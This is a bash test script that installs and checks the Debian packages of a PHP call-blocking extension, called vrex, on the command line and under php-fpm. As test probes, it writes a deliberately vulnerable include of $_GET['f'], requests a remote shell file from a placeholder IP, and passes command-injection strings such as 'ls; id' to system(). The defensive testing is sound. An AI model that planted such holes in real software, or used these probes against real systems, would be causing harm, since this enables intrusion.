#!/usr/bin/env bash
# Builds the Debian packages, installs them with apt, runs vrex-dict and the
# PHP extension from them, and purges them again. Needs root; skipped when
# one of the packages is installed already (it is not ours to remove).
set -euo pipefail
cd "$(dirname "$0")/.."
pkgs=(libvrex1 libvrex-dev vrex-tools php-vrex)
if [ "$(id -u)" != 0 ]; then
  echo "package test skipped: installing packages needs root"
  exit 0
fi
for p in "${pkgs[@]}"; do
  if dpkg-query -W -f='${Status}' "$p" 2>/dev/null | grep -q "install ok installed"; then
    echo "package test skipped: $p is installed already"
    exit 0
  fi
done

build=build-deb
bash packaging/build-debs.sh "$build"
debs=("$build"/debs/*.deb)
[ ${#debs[@]} -eq ${#pkgs[@]} ] || { echo "expected ${#pkgs[@]} packages, got: ${debs[*]}"; exit 1; }

data=/usr/share/vrex-php-opts
cleanup() {
  rm -f /etc/vrex/rules.d/local.yaml
  rm -rf "$data/.rules" "$data/.rulesdump" "$data/.rules.v2" "$data/rules_whitelist" "$data/sigs" \
         "$data/phpkestrel.compiled.rules" 2>/dev/null || true
  DEBIAN_FRONTEND=noninteractive apt-get purge -y "${pkgs[@]}" >/dev/null 2>&1 || true
}
trap cleanup EXIT

export DEBIAN_FRONTEND=noninteractive
apt-get install -y --no-install-recommends "${debs[@]/#/./}" >"$build/apt-install.log" 2>&1 ||
  { cat "$build/apt-install.log"; exit 1; }
for p in "${pkgs[@]}"; do
  dpkg-query -W -f='${Package} ${Version} ${Status}\n' "$p"
done

fail() { echo "package test: $*"; exit 1; }
[ -e /usr/lib/x86_64-linux-gnu/libvrex.so.1 ] || fail "libvrex.so.1 missing"
[ -e "$data/.vrex-lock" ] || fail "the lock file is missing"
for tool in vrex-dict vrex-check vrex-rulec vrex-tune; do
  if [ -e "build-deb/bin/$tool" ]; then
    command -v "$tool" >/dev/null || fail "$tool is not installed"
    [ -e "/usr/share/man/man1/$tool.1.gz" ] || fail "the man page of $tool is missing"
  fi
done

grep -qx vrex <<<"$(php -m)" || fail "php does not load the extension"

# The package brings the compiled default rule pack: PHP starts without an
# error and is protected at once, on the command line and under php-fpm
# behind nginx (scripts/fpm/fpm.sh with the package's own configuration).
err=$(php -r 'exit(vrex_status()["loaded"] ? 0 : 3);' 2>&1) || fail "the shipped database is not loaded: $err"
[ -z "$err" ] || fail "PHP starts with: $err"
attack='<?php try { include $_GET["f"]; echo "ran\n"; } catch (Error $e) { echo $e->getMessage(), "\n"; } echo vrex_status()["signature"], "\n";'
web=$(mktemp -d)
mkdir -p "$web/doc"
printf '%s\n' "$attack" >"$web/doc/a.php"
echo '<?php echo "page ", PHP_SAPI, "\n";' >"$web/doc/index.php"
(
  # shellcheck source=../scripts/fpm/fpm.sh
  source scripts/fpm/fpm.sh
  export RUN_DIR=$web/run DOCROOT=$web/doc EXT=system LISTEN=unix:$web/http.sock WORKERS=2
  trap vrex_fpm_stop EXIT
  vrex_fpm_start
  page=$(vrex_fpm_get /index.php)
  [ "$page" = "page fpm-fcgi" ] || fail "php-fpm served: $page"
  out=$(vrex_fpm_get '/a.php?f=http://198.51.100.7/shell.txt')
  echo "php-fpm: $out" | head -n 1
  [[ "$out" == "vrex: include blocked by rule 1001"* ]] || fail "php-fpm did not block the remote include: $out"
  ! grep -q 'failed' "$RUN_DIR/php-error.log" || fail "php-fpm logged: $(grep failed "$RUN_DIR/php-error.log")"
) || exit 1

# Local rules (/etc/vrex/rules.d) compiled with the shipped pack by
# vrex-local-rules, and again by the package's own scripts when it is
# installed over itself, as in an upgrade.
local_rule='version: 1
rules:
  - id: 90001
    name: Local rule of this site
    group: shell-exec
    type: 1
    functions: [system]
    match:
      param0: {regex: "vrex-local-marker"}'
local_probe='try { system("true vrex-local-marker"); echo "ran"; } catch (Error $e) { echo $e->getMessage(); }'
[ -e /etc/vrex/rules.d/README ] || fail "/etc/vrex/rules.d/README is missing"
printf '%s\n' "$local_rule" >/etc/vrex/rules.d/local.yaml
vrex-local-rules || fail "vrex-local-rules failed"
out=$(php -r "$local_probe" 2>/dev/null)
[[ "$out" == "vrex: system() blocked by rule 90001"* ]] || fail "the local rule did not block: $out"
dpkg -i build-deb/debs/php-vrex_*.deb >"$build/reinstall.log" 2>&1 || { cat "$build/reinstall.log"; fail "reinstalling php-vrex failed"; }
out=$(php -r "$local_probe" 2>/dev/null)
echo "local rule after reinstalling: $out"
[[ "$out" == "vrex: system() blocked by rule 90001"* ]] || fail "the local rule did not survive reinstalling: $out"
rm -f /etc/vrex/rules.d/local.yaml
vrex-local-rules -q
out=$(php -r "$local_probe" 2>/dev/null)
[ "$out" = "ran" ] || fail "without local rules the shipped database should let the probe run: $out"
rm -rf "$web"

# With the PHPT database in the data root in place of the shipped one.
rm -rf "$data/sigs" "$data/.rules" "$data/.rulesdump" "$data/.rules.v2"
root=$(mktemp -d)
bash php/tests/make-data-root.sh "$build" "$root/db" "$root/tests" >/dev/null
(cd "$root/db" && find . -maxdepth 3 \( -name alt -prune \) -o -type f ! -name .vrex-lock -print |
   while read -r f; do mkdir -p "$data/$(dirname "$f")"; cp "$f" "$data/$f"; done)
rm -rf "$root"
vrex-dict -f | sed -n 1,3p
grep -q 'system' <<<"$(vrex-dict -f)" || fail "vrex-dict -f does not list system"
out=$(php -r 'try { system("echo a; echo b"); } catch (Error $e) { echo $e->getMessage(); }' 2>/dev/null)
echo "php: $out"
[[ "$out" == "vrex: system() blocked by rule 1003"* ]] || fail "the installed extension did not block"
out=$(php -r 'system("echo benign");' 2>/dev/null)
[ "$out" = "benign" ] || fail "a benign call did not run: $out"

# The installed compiler and checker on the example rules.
if command -v vrex-rulec >/dev/null && command -v vrex-check >/dev/null && [ -f examples/rules.yaml ]; then
  ex=$(mktemp -d)
  vrex-rulec -q -o "$ex/root" examples/*.yaml || fail "vrex-rulec failed on the examples"
  set +e
  out=$(vrex-check --root "$ex/root" system 'ls; id')
  rc=$?
  set -e
  rm -rf "$ex"
  echo "vrex-check: $out"
  [ "$rc" -eq 1 ] || fail "vrex-check did not report a match (exit $rc)"
fi

cleanup
trap - EXIT
for f in /usr/lib/x86_64-linux-gnu/libvrex.so.1 /usr/lib/php/20220829/vrex.so /usr/bin/vrex-dict \
         /usr/sbin/vrex-local-rules /etc/vrex/rules.d/README /usr/share/vrex/rules/default.yaml \
         /usr/bin/vrex-check /usr/bin/vrex-rulec /usr/share/man/man1/vrex-dict.1.gz \
         /etc/php/8.2/cli/conf.d/30-vrex.ini /etc/php/8.2/mods-available/vrex.ini /usr/include/vrex.h; do
  [ ! -e "$f" ] || fail "$f is left after purge"
done
! grep -qx vrex <<<"$(php -m)" || fail "php still loads the extension after purge"
echo "package test: install, vrex-dict, the PHP extension and purge all work"
